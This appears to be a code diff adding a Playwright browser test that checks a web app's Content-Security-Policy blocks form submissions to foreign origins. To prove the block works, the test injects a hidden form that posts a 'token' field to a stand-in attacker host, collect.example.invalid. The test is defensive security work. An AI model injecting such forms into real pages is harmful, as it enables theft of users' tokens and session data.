@@ -178,4 +178,25 @@ test.describe('hostile catalogue', () => {
     expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined();
     expect(violations.length).toBeGreaterThanOrEqual(3);
   });
+
+  test('a form that got in cannot send the page anywhere but its own origin', async ({ page, gotoApp }) => {
+    await gotoApp('/');
+    const policy = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
+    expect(policy.split(';').map((d) => d.trim())).toContain("form-action 'self'");
+    const foreign: string[] = [];
+    page.on('request', (request) => {
+      if (!request.url().startsWith(new URL(page.url()).origin)) foreign.push(request.url());
+    });
+    const violations = await page.evaluate(async () => {
+      const seen: string[] = [];
+      document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.violatedDirective} ${e.blockedURI}`));
+      document.body.insertAdjacentHTML('beforeend', '<form id="stolen" method="post" action="https://collect.example.invalid/take"><input name="token" value="x"></form>');
+      (document.getElementById('stolen') as HTMLFormElement).submit();
+      await new Promise((r) => setTimeout(r, 500));
+      return seen;
+    });
+    expect(violations).toEqual([expect.stringMatching(/^form-action https:\/\/collect\.example\.invalid/)]);
+    expect(foreign.filter((url) => url.includes('collect.example.invalid'))).toEqual([]);
+    expect(new URL(page.url()).hostname).not.toBe('collect.example.invalid');
+  });
 });
